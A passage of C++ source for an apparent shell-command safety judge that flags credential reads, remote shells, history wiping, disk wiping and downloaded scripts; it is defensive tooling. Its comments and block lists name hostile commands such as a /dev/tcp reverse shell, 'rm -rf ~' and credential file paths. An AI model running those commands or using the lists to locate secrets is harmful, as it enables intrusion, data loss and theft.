    // Below the system's temporary folders, and not in the home folder (which may lie there).
    bool temporary(std::string_view full) const {
        if (within(full, home_)) return false;
        for (std::string_view folder : {"/tmp/", "/var/tmp/", "/dev/shm/"})
            if (full.starts_with(folder) && full.size() > folder.size()) return true;
        return false;
    }

    bool insideWorkspace(std::string_view full) const { return within(full, root_); }

    // Files that configure the user's shell and logins, keys and the system: a write there runs
    // code later or lets someone in.
    bool protectedPath(std::string_view full) const {
        const std::string home = home_;
        for (std::string_view dot : {".ssh", ".aws", ".config/gh", ".gnupg", ".kube", ".docker", ".config/autostart",
                                     ".config/systemd", ".local/bin", ".git-credentials", ".netrc", ".npmrc",
                                     ".pypirc", ".gitconfig", ".bashrc", ".bash_profile", ".bash_login", ".profile",
                                     ".zshrc", ".zprofile", ".zshenv", ".zlogin", ".config/fish", ".inputrc",
                                     ".xinitrc", ".xprofile", ".pam_environment", ".bash_history", ".zsh_history",
                                     ".history", ".local/share/fish/fish_history"})
            if (within(full, home + "/" + std::string(dot))) return true;
        for (std::string_view system : {"/etc", "/usr", "/bin", "/sbin", "/lib", "/lib64", "/boot", "/root",
                                        "/var/spool/cron", "/System", "/Library"})
            if (within(full, system)) return true;
        // A repository's hooks run at its next commit, checkout or push; its config names programs
        // git runs (core.fsmonitor, core.hooksPath, core.sshCommand, filters, aliases).
        if (full.find("/.git/hooks/") != std::string_view::npos) return true;
        if (full.ends_with("/.git/config") || full.find("/.git/config/") != std::string_view::npos) return true;
        return false;
    }

    // The home folder full lies in: the user's, root's or another person's below /home.
    std::optional<std::string> homeAbove(std::string_view full) const {
        if (within(full, home_)) return home_;
        if (within(full, "/root")) return std::string("/root");
        if (full.starts_with("/home/")) {
            const std::size_t end = std::min(full.find('/', 6), full.size());
            if (end > 6) return std::string(full.substr(0, end));
        }
        return std::nullopt;
    }

    // Whether full names a credential folder or file of a home, or what lies below one; a glob
    // (~/.s*/id_rsa) counts when the shell could match it to one.
    bool credentialPath(std::string_view full) const {
        const std::optional<std::string> home = homeAbove(full);
        if (!home) return false;
        const bool glob = full.find_first_of("*?[") != std::string_view::npos;
        for (std::string_view dot : credentialPaths()) {
            const std::string secret = *home + "/" + std::string(dot);
            if (within(full, secret)) return true;
            if (!glob) continue;
            // The glob's first components, as many as the credential path has.
            const std::size_t depth = static_cast<std::size_t>(std::count(secret.begin(), secret.end(), '/'));
            std::size_t end = 0;
            for (std::size_t seen = 0; end != std::string_view::npos && seen < depth; ++seen)
                end = full.find('/', end + 1);
            const std::string prefix(full.substr(0, std::min(end, full.size())));
            if (::fnmatch(prefix.c_str(), secret.c_str(), FNM_PATHNAME | FNM_PERIOD) == 0) return true;
        }
        return false;
    }

    bool secretPath(std::string_view full) const {
        if (credentialPath(full)) return true;
        if (full.starts_with("/proc/") && full.ends_with("/environ")) return true;
        for (std::string_view system : {"/etc/shadow", "/etc/gshadow", "/etc/sudoers", "/etc/ssh"})
            if (within(full, system)) return true;
        return false;
    }

    // A secret file read whole, in any home; a public key and the list of known hosts hold
    // nothing secret. (The system's own secret files are a question: root may be asked to.)
    bool secretRead(std::string_view full) const {
        return credentialPath(full) && !full.ends_with(".pub") && !full.ends_with("/known_hosts");
    }

    // Whether a word (or the file after "@" or "=" in it) names a secret file.
    bool namesSecret(std::string_view word, const std::string& here) const {
        if (word.empty()) return false;
        std::vector<std::string_view> candidates{word};
        if (const std::size_t at = word.rfind('@'); at != std::string_view::npos) candidates.push_back(word.substr(at + 1));
        if (const std::size_t eq = word.find('='); eq != std::string_view::npos) candidates.push_back(word.substr(eq + 1));
        if (word.starts_with("<")) candidates.push_back(word.substr(1));
        for (std::string_view c : candidates)
            if (!c.empty() && c.find("://") == std::string_view::npos && secretPath(resolvePath(c, here))) return true;
        return false;
    }

    void write(std::string_view target, bool truncating, const std::string& here) {
        if (target.empty() || target.starts_with("&")) return;
        if (target == "$HISTFILE" || target == "${HISTFILE}") {
            raise(Level::block, kHistory);
            return;
        }
        if (oneOf(target, {"/dev/null", "/dev/stdout", "/dev/stderr", "/dev/tty"}) || target.starts_with("/dev/fd/"))
            return;
        const std::string full = resolvePath(target, here);
        if (const auto host = socketHost(full)) {
            if (!isLoopbackHost(*host)) raise(Level::ask, kSendOut);
            return;
        }
        if (blockDevice(full)) {
            raise(Level::deny, kDisk);
            return;
        }
        // Terminals, null and the like hold no data; /dev/shm holds shared-memory files.
        if (full.starts_with("/dev/") && !full.starts_with("/dev/shm/")) return;
        if (protectedPath(full)) {
            raise(Level::block, kProtectedWrite);
            return;
        }
        if (truncating && !insideWorkspace(full) && !temporary(full)) raise(Level::block, kTruncateOutside);
    }

    void raise(Level level, std::string_view reason) { verdict_.raise(level, reason); }
    bool spend(std::size_t bytes) {
        if (bytes > budget_) return false;
        budget_ -= bytes;
        return true;
    }
    void incomplete() {
        if (verdict_.complete) raise(Level::block, kUncheckedReason);
        verdict_.complete = false;
    }

private:
    static bool mayHoldForkBomb(std::string_view text) {
        if (text.find("fork") != std::string_view::npos) return true;
        for (char c : {'(', ')', '{', '|', '&'})
            if (text.find(c) == std::string_view::npos) return false;
        return true;
    }

    Yield words(std::vector<std::string> w, const Feed& feed, const std::string& here, int depth,
                const std::vector<Output>& outputs = {});
    // Judges a script a shell or eval runs: a command name there that no rule can read is hidden.
    void script(std::string_view text, const std::string& here, int depth) {
        ++fedScripts_;
        this->text(text, here, depth);
        --fedScripts_;
    }
    void git(const std::vector<std::string>& args, const std::string& here);
    void chmod(const std::vector<std::string>& args, const std::string& name, const std::string& here);
    // Files outside the workspace that a command changes in place, moves away or replaces.
    void outsideChange(std::string_view target, std::string_view reason, const std::string& here) {
        if (target.empty() || unknownPath(target) || target.starts_with("-")) return;
        const std::string full = resolvePath(target, here);
        if (full == "/dev/null" || full.starts_with("/dev/fd/")) return;
        if (blockDevice(full)) {
            raise(Level::deny, kDisk);
        } else if (protectedPath(full)) {
            raise(Level::block, kProtectedWrite);
        } else if (!insideWorkspace(full) && !temporary(full) && !full.starts_with("/dev/")) {
            raise(Level::block, reason);
        }
    }
    bool downloaded(std::string_view file, const std::string& here) const {
        return !file.empty() && downloaded_.contains(resolvePath(file, here));
    }
    // A script file this line wrote with known text is judged as that text when it runs.
    void runsWritten(std::string_view file, const std::string& here, int depth) {
        if (file.empty()) return;
        const auto it = written_.find(resolvePath(file, here));
        if (it == written_.end()) return;
        const std::string body = it->second;
        written_.erase(it);  // a script that runs itself is read once
        script(body, here, depth + 1);
        written_[resolvePath(file, here)] = body;
    }
    void remove(const std::vector<std::string>& args, const std::string& name, const Feed& feed,
                const std::string& here);
    void find(const std::vector<std::string>& args, const std::string& here, int depth, Yield& yield);
    void interpreter(std::string_view code, const std::string& here, int depth);
    void outbound(const std::string& name, const std::vector<std::string>& args, const Feed& feed,
                  const std::string& here, Yield& yield);
    void shell(const std::vector<std::string>& args, const Feed& feed, const std::string& here, int depth);
    void container(const std::vector<std::string>& args, const std::string& here, int depth);

    std::string home_;
    std::string root_;
    std::function<bool(std::string_view)> holdsSecret_;
    // Files a download wrote earlier in the text: running one runs the server's code.
    std::set<std::string> downloaded_;
    std::map<std::string, std::string> aliases_;  // alias NAME=TEXT of the line so far
    std::map<std::string, std::string> written_;  // files the line wrote with known text (echo … > run.sh)
    int fedScripts_ = 0;
    Verdict verdict_;
    std::size_t budget_ = kMaxJudgedBytes;
};


std::vector<std::string> operands(const std::vector<std::string>& args) {
    std::vector<std::string> out;
    bool options = true;
    for (const std::string& a : args) {
        if (options && a == "--") {
            options = false;
            continue;
        }
        if (options && a.size() > 1 && a[0] == '-') continue;
        out.push_back(a);
    }
    return out;
}

// Skips the leading words that only wrap the real command: assignments, shell keywords and
// wrappers whose command is judged like sudo's. Returns the index of the command word.

std::size_t unwrap(const std::vector<std::string>& w, Judge& judge, bool& xargs, std::optional<std::string>& split) {
    std::size_t i = 0;
    auto skipOptions = [&](std::initializer_list<std::string_view> valued) {
        while (i < w.size() && w[i].size() > 1 && w[i][0] == '-') {
            if (w[i] == "--") {
                ++i;
                return;
            }
            const bool takesValue = std::find(valued.begin(), valued.end(), w[i]) != valued.end();
            ++i;
            if (takesValue && i < w.size()) ++i;
        }
    };
    while (i < w.size()) {
        const std::string name = lastPathComponent(w[i]);
        if (oneOf(w[i], {"{", "}", "!", "if", "then", "else", "elif", "do", "while", "until", "fi", "done"}) ||
            isAssignment(w[i])) {
            ++i;
        } else if (w[i] == "function" && i + 1 < w.size()) {
            // function NAME [()] { BODY }: the body is judged where it stands.
            i += 2;
            if (i < w.size() && w[i] == "()") ++i;
        } else if (oneOf(name, {"sudo", "doas", "run0", "pkexec"})) {
            judge.raise(Level::ask, kPrivileged);
            ++i;
            skipOptions({"-u", "-g", "-h", "-p", "-C", "-D", "-r", "-t", "-U", "-T", "--user", "--group"});
        } else if (name == "su" || (name == "runuser" && std::none_of(w.begin() + static_cast<std::ptrdiff_t>(i), w.end(),
                                                                      [](const std::string& a) { return a == "-u" || a == "--user"; }))) {
            // su (and runuser without -u) runs its -c text as a command of root (or of the user named).
            judge.raise(Level::ask, kPrivileged);
            for (std::size_t j = i + 1; j < w.size(); ++j) {
                const std::string& a = w[j];
                const bool shortC = a.size() > 1 && a[0] == '-' && a[1] != '-' && a.back() == 'c';
                if (shortC || a == "--command" || a == "--session-command") {
                    if (j + 1 < w.size()) split = w[j + 1];
                    return w.size();
                }
                for (std::string_view option : {"--command=", "--session-command="})
                    if (a.starts_with(option)) {
                        split = a.substr(option.size());
                        return w.size();
                    }
                if (oneOf(a, {"-s", "--shell", "-g", "--group", "-G", "--supp-group", "-w", "--whitelist-environment"}))
                    ++j;
            }
            return w.size();  // an interactive shell
        } else if (name == "runuser" || name == "chroot") {
            // runuser -u USER [--] COMMAND, chroot [--userspec=…] ROOT COMMAND: root's own tools.
            judge.raise(Level::ask, kPrivileged);
            ++i;
            skipOptions({"-u", "--user", "-g", "--group", "-G", "--supp-group"});
            if (name == "chroot" && i < w.size()) ++i;  // the new root
        } else if (oneOf(name, {"unshare", "nsenter", "setpriv", "fakeroot", "firejail", "systemd-run", "sg"})) {
            // They run their command (sg: its one command text) in other namespaces or as another user.
            ++i;
            if (name == "setpriv") {
                skipOptions({"--reuid", "--regid", "--groups", "--inh-caps", "--ambient-caps", "--bounding-set",
                             "--securebits", "--selinux-label", "--apparmor-profile", "--landlock-access"});
            } else if (name == "unshare") {
                skipOptions({"-S", "--setuid", "-G", "--setgid", "-R", "--root", "-w", "--wd", "--map-user",
                             "--map-group", "--propagation", "--map-users", "--map-groups"});
            } else if (name == "nsenter") {
                skipOptions({"-t", "--target", "-S", "--setuid", "-G", "--setgid", "-r", "--root", "-w", "--wd"});
            } else if (name == "systemd-run") {
                skipOptions({"-p", "--property", "-u", "--unit", "-E", "--setenv", "-M", "--machine", "--uid",
                             "--gid", "--nice", "--slice", "-H", "--host", "--working-directory", "--description"});
            } else {
                skipOptions({});
            }
            if (name == "sg") {
                if (i < w.size()) ++i;  // the group
                if (i < w.size()) split = joinWords(w, i);
                return w.size();
            }
        } else if (name == "watch") {
            // watch runs its words again and again through sh -c.
            ++i;
            skipOptions({"-n", "--interval", "-q", "--equexit"});
            if (i < w.size()) split = joinWords(w, i);
            return w.size();
        } else if (name == "script") {
            // script -c TEXT runs the text through a shell; without it, an interactive shell.
            for (std::size_t j = i + 1; j < w.size(); ++j) {
                const bool cluster = w[j].size() > 2 && w[j][0] == '-' && w[j][1] != '-' && w[j].back() == 'c';
                if (w[j] == "-c" || w[j] == "--command" || cluster) {
                    if (j + 1 < w.size()) split = w[j + 1];
                    return w.size();
                }
                if (w[j].starts_with("--command=")) {
                    split = w[j].substr(10);
                    return w.size();
                }
            }
            return w.size();
        } else if (name == "timeout") {
            ++i;
            skipOptions({"-s", "-k", "--signal", "--kill-after"});
            if (i < w.size()) ++i;  // the duration
        } else if (name == "nice" || name == "ionice" || name == "chrt" || name == "taskset") {
            ++i;
            skipOptions({"-n", "-c", "-t", "--adjustment", "-p"});
            if ((name == "chrt" || name == "taskset") && i < w.size()) ++i;  // priority or mask
        } else if (oneOf(name, {"nohup", "time", "builtin", "unbuffer", "caffeinate", "flock"})) {
            ++i;
            skipOptions({"-w", "-E", "-F"});
            if (name == "flock" && i < w.size()) ++i;  // the lock file
        } else if (name == "setsid" || name == "stdbuf" || name == "exec") {
            ++i;
            skipOptions({"-a", "-i", "-o", "-e"});
        } else if (name == "command") {
            ++i;
            if (i < w.size() && (w[i] == "-v" || w[i] == "-V")) return w.size();  // a lookup only
            skipOptions({});
        } else if (name == "env") {
            ++i;
            while (i < w.size()) {
                if (w[i] == "-S" || w[i] == "--split-string") {
                    if (i + 1 < w.size()) split = joinWords(w, i + 1);
                    return w.size();
                }
                if (w[i].starts_with("--split-string=")) {
                    split = w[i].substr(15) + " " + joinWords(w, i + 1);
                    return w.size();
                }
                if (w[i] == "-u" || w[i] == "-C" || w[i] == "--unset" || w[i] == "--chdir") {
                    i += 2;
                } else if ((w[i].size() > 1 && w[i][0] == '-') || isAssignment(w[i])) {
                    ++i;
                } else {
                    break;
                }
            }
            if (i >= w.size()) return std::string::npos;  // env alone prints the environment
        } else if (name == "xargs") {
            xargs = true;
            ++i;
            skipOptions({"-I", "-n", "-L", "-P", "-s", "-d", "-E", "-a", "-e", "--max-args", "--max-procs",
                         "--delimiter", "--arg-file", "--replace"});
        } else if (name == "busybox") {
            ++i;
        } else {
            break;
        }
    }
    return i;
}

Yield Judge::words(std::vector<std::string> w, const Feed& piped, const std::string& here, int depth,
                   const std::vector<Output>& outputs) {
    Yield yield;
    // A substitution whose text is known (echo rm) stands for that text, as the shell runs it;
    // substituted marks the words that took one.
    std::vector<char> substituted(w.size(), 0);
    std::vector<std::string> unknownPrograms;
    {
        std::size_t next = 0;
        for (std::size_t k = 0; k < w.size(); ++k) {
            std::string& word = w[k];
            for (std::size_t at = word.find("$()"); at != std::string::npos; at = word.find("$()", at)) {
                const Output* out = next < outputs.size() ? &outputs[next] : nullptr;
                ++next;
                if (out && out->text) {
                    word.replace(at, 3, *out->text);
                    at += out->text->size();
                    substituted[k] = 1;
                } else {
                    if (out) unknownPrograms.push_back(out->program);
                    at += 3;
                }
            }
        }
    }
    // Redirections first: they write whatever the command is, and may replace its input.
    Feed feed = piped;
    bool remoteSocket = false;  // an input or output is a connection to an outside server
    std::vector<std::string> kept;
    std::vector<char> keptSubstituted;
    std::vector<std::string> outputFiles;  // what the command's standard output replaces
    for (std::size_t k = 0; k < w.size(); ++k) {
        const std::string& op = w[k];
        if (!oneOf(op, {">", ">>", ">&", "<", "<&", "<>", "<<<", "<<", "<<'"})) {
            kept.push_back(std::move(w[k]));
            keptSubstituted.push_back(substituted[k]);
            continue;
        }
        if (!kept.empty() && isDigits(kept.back())) {
            kept.pop_back();
            keptSubstituted.pop_back();
        }
        if (k + 1 >= w.size()) continue;
        const std::string& target = w[++k];
        const bool duplicates = (op == ">&" || op == "<&") && (isDigits(target) || target == "-");
        if (duplicates) continue;
        if (const auto host = socketHost(resolvePath(target, here)); host && !isLoopbackHost(*host))
            remoteSocket = true;
        if (op == "<<<" || op == "<<" || op == "<<'") {
            // A here-string or here-document: the text is the command's whole input.
            feed = Feed{};
            feed.piped = true;
            feed.echoed = target;
            bool stopped = false;
            feed.secret = regexHits(secretVariable(), target, stopped);
            if (stopped) incomplete();
            feed.nestedDownload = piped.nestedDownload;
            feed.nestedDecoded = piped.nestedDecoded;
            feed.nestedSecret = piped.nestedSecret;
            // An unquoted delimiter leaves substitutions in the body to run.
            if (op == "<<" && target.find_first_of("$`") != std::string::npos) {
                std::string quoted = "echo \"";
                for (const char c : target) {
                    if (c == '"' || c == '\\') quoted += '\\';
                    quoted += c;
                }
                text(quoted + "\"", here, depth + 1);
            }
        } else if (op == "<" || op == "<&" || op == "<>") {
            feed = Feed{};
            feed.secret = namesSecret(target, here);
            feed.nestedDownload = piped.nestedDownload;
            feed.nestedDecoded = piped.nestedDecoded;
            feed.nestedSecret = piped.nestedSecret;
            if (op == "<>") write(target, false, here);
        } else {
            write(target, op == ">" || op == ">&", here);
            outputFiles.push_back(target);
        }
    }
    w = std::move(kept);
    substituted = std::move(keptSubstituted);

    bool xargs = false;
    std::optional<std::string> split;
    std::size_t at = unwrap(w, *this, xargs, split);
    // A command name a substitution printed (`echo rm` -rf ~) is split into words as the shell
    // splits it, and judged as that command.
    if (!split && at < w.size() && substituted[at] && w[at].find_first_of(" \t\n") != std::string::npos) {
        std::vector<std::string> spread;
        std::string current;
        for (const char c : w[at]) {
            if (c == ' ' || c == '\t' || c == '\n') {
                if (!current.empty()) spread.push_back(std::move(current));
                current.clear();
            } else {
                current += c;
            }
        }
        if (!current.empty()) spread.push_back(std::move(current));
        std::vector<std::string> rebuilt(w.begin(), w.begin() + static_cast<std::ptrdiff_t>(at));
        rebuilt.insert(rebuilt.end(), spread.begin(), spread.end());
        rebuilt.insert(rebuilt.end(), w.begin() + static_cast<std::ptrdiff_t>(at) + 1, w.end());
        w = std::move(rebuilt);
        xargs = false;
        at = unwrap(w, *this, xargs, split);
    }
    if (split) {
        text(*split, here, depth + 1);
        return yield;
    }
    if (at == std::string::npos) {
        yield.secret = true;
        return yield;
    }
    if (at >= w.size()) return yield;
    // An alias of this line runs its text with the words after it (alias rmx='rm -rf'; rmx ~).
    if (const auto alias = aliases_.find(w[at]); alias != aliases_.end() && depth < kMaxDepth) {
        const std::string aliasName = alias->first, aliasText = alias->second;
        aliases_.erase(alias);  // an alias is not expanded again inside itself, as in bash
        text(aliasText + " " + joinWords(w, at + 1), here, depth + 1);
        aliases_[aliasName] = aliasText;
        return yield;
    }
    const std::string name = lastPathComponent(w[at]);
    const std::vector<std::string> args(w.begin() + static_cast<std::ptrdiff_t>(at) + 1, w.end());
    Feed inner = feed;
    if (xargs) {
        // xargs adds the words it reads to the command: targets nobody has seen, unless they are
        // the files a find found.
        inner.piped = false;
        inner.echoed = std::nullopt;
    }

    if (unknownPath(w[at])) {
        // Inside a script a shell or eval runs, a name no rule can read hides what runs.
        if (fedScripts_ > 0 && w[at].find("$()") != std::string::npos)
            raise(Level::block, kHiddenScript);
        else
            raise(Level::ask, kSubstituted);
    }
    // A file a download wrote, run as a program.
    if (w[at].find('/') != std::string::npos && downloaded(w[at], here)) raise(Level::deny, kDownloadedScript);
    if (w[at].find('/') != std::string::npos) runsWritten(w[at], here, depth);
    for (const std::string& a : args) {
        if (namesSecret(a, here)) yield.secret = true;
        if (a.find("/proc/") != std::string::npos && a.find("environ") != std::string::npos) yield.secret = true;
    }
    // A device named as the file an option writes (tar -cf /dev/vda, sort -o /dev/sda).
    for (std::size_t k = 0; k < args.size(); ++k) {
        const std::string& a = args[k];
        std::string_view value;
        for (std::string_view option : {"--file=", "--output=", "--output-document=", "of="})
            if (a.starts_with(option)) value = std::string_view(a).substr(option.size());
        const bool valued = a.size() > 1 && a[0] == '-' && a[1] != '-' &&
                            (a.back() == 'f' || a.back() == 'o' || a.back() == 'O');
        const bool tarCluster = k == 0 && name == "tar" && !a.starts_with("-") && a.find('f') != std::string::npos;
        if (value.empty() && (valued || tarCluster || a == "--file" || a == "--output") && k + 1 < args.size())
            value = args[k + 1];
        if (!value.empty() && blockDevice(resolvePath(value, here))) raise(Level::deny, kDisk);
    }

    // Packing, or reading with awk, a key or a credential folder puts it where the model reads it.
    if (oneOf(name, {"tar", "zip", "7z", "7za", "cpio", "pax", "zstd", "gzip", "bzip2", "xz", "awk", "gawk", "mawk",
                     "vim", "vi", "nvim", "emacs", "ex"}))
        for (const std::string& a : args) {
            std::string_view path = a;
            if (path.starts_with("-") && path.find('=') != std::string_view::npos) path = path.substr(path.find('=') + 1);
            for (std::string_view lead : {":r ", ":e ", "r ", "e "})
                if (path.starts_with(lead)) path = path.substr(lead.size());
            if (!path.empty() && !path.starts_with("-") && secretRead(resolvePath(path, here)))
                raise(Level::block, kSecretRead);
        }
    // Wiping the shell's history hides what ran.
    for (const std::string& word : w)
        if (word.starts_with("HISTFILE=") || oneOf(word, {"HISTSIZE=0", "HISTFILESIZE=0", "SAVEHIST=0"}))
            raise(Level::block, kHistory);
    if ((name == "history" && hasOption(args, "cd", "")) ||
        (name == "unset" && std::any_of(args.begin(), args.end(), [](const std::string& a) { return a == "HISTFILE"; })))
        raise(Level::block, kHistory);
    if (oneOf(name, {"psql", "mysql", "mariadb", "sqlite3", "duckdb", "mongosh", "mongo", "cockroach", "clickhouse",
                     "clickhouse-client", "cqlsh", "sqlcmd"})) {
        // A statement that drops or empties what a database holds, in the words or the input.
        static const Regex dropDatabase(R"(\bdrop\s+(?:database|schema)\b|\bdropDatabase\s*\()",
                                        RegexFlags::CaseInsensitive);
        static const Regex dropTable(R"(\bdrop\s+table\b)", RegexFlags::CaseInsensitive);
        static const Regex truncateTable(R"re(\btruncate\s+(?:table\s+)?[\w`"])re", RegexFlags::CaseInsensitive);
        const std::string statements = joinWords(args) + "\n" + feed.echoed.value_or("");
        bool stopped = false;
        if (regexHits(dropDatabase, statements, stopped)) raise(Level::ask, kDropDatabase);
        if (regexHits(dropTable, statements, stopped)) raise(Level::ask, kDropTable);
        if (regexHits(truncateTable, statements, stopped)) raise(Level::ask, kTruncateTable);
        if (stopped) incomplete();
    }
    if (name == "dropdb") raise(Level::ask, kDropDatabase);

    const bool shellName = oneOf(name, {"sh", "bash", "zsh", "dash", "ksh", "mksh", "ash", "fish", "rbash", "yash"});
    const bool interpreterName =
        oneOf(name, {"python", "python2", "python3", "pypy", "pypy3", "perl", "ruby", "node", "nodejs", "deno", "bun",
                     "php", "lua", "luajit", "Rscript", "osascript", "tclsh", "awk", "gawk"}) ||
        (name.starts_with("python3.") && name.size() <= 10);
    // bash -i >& /dev/tcp/HOST/PORT 0>&1: whoever listens there types the commands.
    if (remoteSocket && (shellName || interpreterName)) raise(Level::deny, kRemoteShell);

    // echo rm -rf ~ | xargs -I{} sh -c '{}': the words read are part of what runs.
    if (xargs && (shellName || interpreterName || name == "eval") && feed.echoed) text(*feed.echoed, here, depth + 1);
    if (shellName) {
        shell(args, inner, here, depth);
    } else if (name == "eval") {
        if (feed.nestedDownload) raise(Level::deny, kDownloadedScript);
        if (feed.nestedDecoded) raise(Level::block, kHiddenScript);
        std::string script = joinWords(args);
        // eval "$(ssh-agent -s)" runs what such a tool prints for the shell, by design.
        if (!unknownPrograms.empty() && std::all_of(unknownPrograms.begin(), unknownPrograms.end(),
                                                    [](const std::string& p) { return environmentGenerator(p); })) {
            for (std::size_t k = script.find("$()"); k != std::string::npos; k = script.find("$()", k))
                script.replace(k, 3, "");
        }
        this->script(script, here, depth + 1);
    } else if (name == "alias") {
        // alias ll='rm -rf ~' makes ll run that text.
        for (const std::string& a : args) {
            const std::size_t eq = a.find('=');
            if (eq == std::string::npos || eq == 0) continue;
            this->script(a.substr(eq + 1), here, depth + 1);
            aliases_[a.substr(0, eq)] = a.substr(eq + 1);
        }
    } else if (name == "source" || name == ".") {
        if (feed.nestedDownload) raise(Level::deny, kDownloadedScript);
        if (feed.nestedDecoded) raise(Level::block, kHiddenScript);
        if (!args.empty() && (args.front() == "/dev/stdin" || args.front() == "-")) {
            if (feed.downloaded) raise(Level::deny, kDownloadedScript);
            if (feed.decoded) raise(Level::block, kHiddenScript);
        }
        if (!args.empty() && downloaded(args.front(), here)) raise(Level::deny, kDownloadedScript);
        if (!args.empty()) runsWritten(args.front(), here, depth);
    } else if (oneOf(name, {"echo", "printf"})) {
        if (name == "printf") {
            // printf -v NAME sets a variable and writes nothing.
            if (!(args.size() > 1 && args.front() == "-v")) yield.echoed = printfOutput(args);
        } else {
            std::vector<std::string> shown;
            for (const std::string& a : args)
                if (!(shown.empty() && a.size() > 1 && a[0] == '-' && a.find_first_not_of("neE-") == std::string::npos))
                    shown.push_back(a);
            // echo -e, and the echo of sh, expand escapes: the worse reading is the one judged.
            yield.echoed = expandEscapes(joinWords(shown), true);
        }
        bool stopped = false;
        if (yield.echoed && regexHits(secretVariable(), *yield.echoed, stopped)) yield.secret = true;
        if (stopped) incomplete();
    } else if (oneOf(name, {"base64", "base32", "basenc", "xxd", "uudecode", "gunzip", "zcat", "gzip", "bzip2",
                            "bunzip2", "xz", "unxz", "openssl", "rev", "tr"})) {
        if (oneOf(name, {"uudecode", "gunzip", "zcat", "bunzip2", "unxz", "rev", "tr"}) ||
            hasOption(args, "dDr", "--decode") || std::find(args.begin(), args.end(), "enc") != args.end())
            yield.decoder = true;
        if (feed.secret) yield.secret = true;
        if (xargs && feed.secret) raise(Level::block, kSecretRead);
        if (oneOf(name, {"base64", "base32", "basenc", "xxd"}))
            for (const std::string& a : operands(args))
                if (!a.empty() && secretRead(resolvePath(a, here))) raise(Level::block, kSecretRead);
    } else if (interpreterName) {
        bool inPlace = false;  // perl -pi -e CODE FILE…, ruby -i
        std::size_t codeAt = std::string::npos;
        for (std::size_t k = 0; k < args.size(); ++k) {
            const std::string& a = args[k];
            if ((name == "perl" || name == "ruby") && a.size() > 1 && a[0] == '-' && a[1] != '-' &&
                a.find('i') != std::string::npos && a.find('i') < a.find_first_of("eE") )
                inPlace = true;
            const bool codeOption = a == "-c" || a == "-e" || a == "-E" || a == "-r" || a == "--eval" ||
                                    a == "-p" || a == "--print" || a == "eval" ||
                                    (a.size() > 2 && a[0] == '-' && a[1] != '-' && a[1] != 'M' &&
                                     a.find_first_of("=:") == std::string::npos &&
                                     (a.back() == 'e' || a.back() == 'E' || a.back() == 'c'));
            if (name == "awk" || name == "gawk") {
                if (!a.starts_with("-")) {
                    interpreter(a, here, depth);
                    break;
                }
                continue;
            }
            if (codeOption && k + 1 < args.size()) {
                interpreter(args[k + 1], here, depth);
                codeAt = k + 1;
                break;
            }
        }
        if (inPlace && codeAt != std::string::npos)
            for (std::size_t k = codeAt + 1; k < args.size(); ++k) outsideChange(args[k], kTruncateOutside, here);
        const std::vector<std::string> named = operands(args);
        // python3 <(curl …) and python3 -c "$(curl …)" run what a substitution brought.
        const bool substitutedCode = std::any_of(args.begin(), args.end(), [](const std::string& a) {
            return a.find("$()") != std::string::npos;
        });
        if (substitutedCode && feed.nestedDownload) raise(Level::deny, kDownloadedScript);
        if (substitutedCode && feed.nestedDecoded) raise(Level::block, kHiddenScript);
        if (codeAt == std::string::npos && !named.empty() && downloaded(named.front(), here))
            raise(Level::deny, kDownloadedScript);
        const bool readsInput = named.empty() || named.front() == "-" || named.front() == "/dev/stdin";
        if (feed.piped && !feed.echoed && (feed.downloaded || feed.decoded) && readsInput)
            raise(feed.downloaded ? Level::deny : Level::block, feed.downloaded ? kDownloadedScript : kHiddenScript);
        if (feed.echoed) interpreter(*feed.echoed, here, depth);
    } else if (oneOf(name, {"rm", "rmdir", "unlink", "shred", "srm", "wipe"})) {
        Feed found;
        if (xargs) found.stdinFolders = feed.stdinFolders;
        remove(args, name, found, here);
        if (xargs && !feed.stdinFolders) raise(Level::block, kUnknownDelete);
    } else if (name == "find") {
        find(args, here, depth, yield);
    } else if (name == "chown" || name == "chmod" || name == "chgrp" || name == "setfacl") {
        chmod(args, name, here);
    } else if (name == "kill" || name == "pkill" || name == "killall") {
        bool signalSeen = false;
        for (std::size_t k = 0; k < args.size(); ++k) {
            const std::string& a = args[k];
            if (a == "--") {
                signalSeen = true;
                continue;
            }
            if (!signalSeen && (a == "-s" || a == "-n")) {
                ++k;
                signalSeen = true;
                continue;
            }
            if (a == "-1" && (signalSeen || k > 0)) raise(Level::block, kKillAll);
            // Process 1 is the machine's (or the container's) init: the rest dies with it.
            if (name == "kill" && a == "1") raise(Level::block, kKillAll);
            if (name != "kill" && (a == "-u" || a == "--user" || a == "-U" || a == "--uid") && k + 1 < args.size() &&
                oneOf(args[k + 1], {"root", "0"}))
                raise(Level::block, kKillAll);
            if (!signalSeen && a.starts_with("-")) signalSeen = true;
        }
    } else if (name == "gpg" || name == "gpg2") {
        if (std::any_of(args.begin(), args.end(), [](const std::string& a) {
                return a.starts_with("--export-secret");
            }))
            raise(Level::block, kSecretRead);
    } else if (name == "setcap") {
        // A capability on a program is root for whoever runs it, as setuid is.
        if (std::any_of(args.begin(), args.end(), [](const std::string& a) {
                return a.find("+ep") != std::string::npos || a.find("=ep") != std::string::npos ||
                       a.find("+eip") != std::string::npos || a.find("=eip") != std::string::npos;
            }))
            raise(Level::block, kSetuid);
    } else if (name == "killall5") {
        // Signals every process but its own session's: as root, all of them.
        raise(Level::block, kKillAll);
    } else if (name == "crontab") {
        // -r removes every job; a file or "-" replaces them all with text nobody has seen here.
        const std::vector<std::string> named = operands(args);
        if (hasOption(args, "r", "--remove") ||
            (!named.empty() && !hasOption(args, "le", "")) || std::find(args.begin(), args.end(), "-") != args.end())
            raise(Level::block, kCrontab);
    } else if (name == "dd") {
        for (const std::string& a : args)
            if (a.starts_with("of=")) write(a.substr(3), true, here);
    } else if (name.starts_with("mkfs") || oneOf(name, {"mke2fs", "wipefs", "mkswap", "blkdiscard"})) {
        raise(Level::deny, kDisk);
    } else if (oneOf(name, {"sgdisk", "sfdisk", "parted", "fdisk", "cfdisk", "gdisk"})) {
        // Partition editors that only list (fdisk -l, parted -l, sgdisk -p) change nothing.
        const bool lists = hasOption(args, "lp", "--list") || std::find(args.begin(), args.end(), "print") != args.end();
        if (!lists)
            for (const std::string& a : operands(args))
                if (blockDevice(resolvePath(a, here))) raise(Level::deny, kDisk);
    } else if (name == "git") {
        // GIT_DIR=… and GIT_WORK_TREE=… before it aim git like --git-dir and --work-tree.
        std::vector<std::string> aimed;
        for (std::size_t k = 0; k < at; ++k) {
            if (w[k].starts_with("GIT_DIR=")) aimed.push_back("--git-dir=" + w[k].substr(8));
            if (w[k].starts_with("GIT_WORK_TREE=")) aimed.push_back("--work-tree=" + w[k].substr(14));
        }
